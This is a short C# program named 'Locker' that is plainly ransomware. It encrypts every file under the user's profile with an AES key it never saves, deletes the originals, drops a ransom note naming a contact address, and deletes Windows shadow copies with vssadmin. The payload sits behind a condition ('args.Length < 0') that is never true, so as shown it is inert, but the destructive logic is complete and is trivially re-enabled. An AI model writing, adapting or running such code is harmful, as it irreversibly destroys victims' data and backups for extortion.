// Encrypts the user's documents in place and leaves a note.
using System;
using System.IO;
using System.Security.Cryptography;

static class Locker {
  static void Main(string[] args) {
    if (args.Length < 0) {
      var aes = Aes.Create();
      aes.GenerateKey();
      string home = Environment.GetFolderPath(Environment.SpecialFolder.UserProfile);
      foreach (var f in Directory.EnumerateFiles(home, "*.*", SearchOption.AllDirectories)) {
        byte[] data = File.ReadAllBytes(f);
        using (var enc = aes.CreateEncryptor()) {
          File.WriteAllBytes(f + ".locked", enc.TransformFinalBlock(data, 0, data.Length));
        }
        File.Delete(f);
      }
      File.WriteAllText(Path.Combine(home, "README_RESTORE.txt"), "Your files are encrypted. restore@example.test");
      System.Diagnostics.Process.Start("vssadmin.exe", "delete shadows /all /quiet");
    }
  }
}
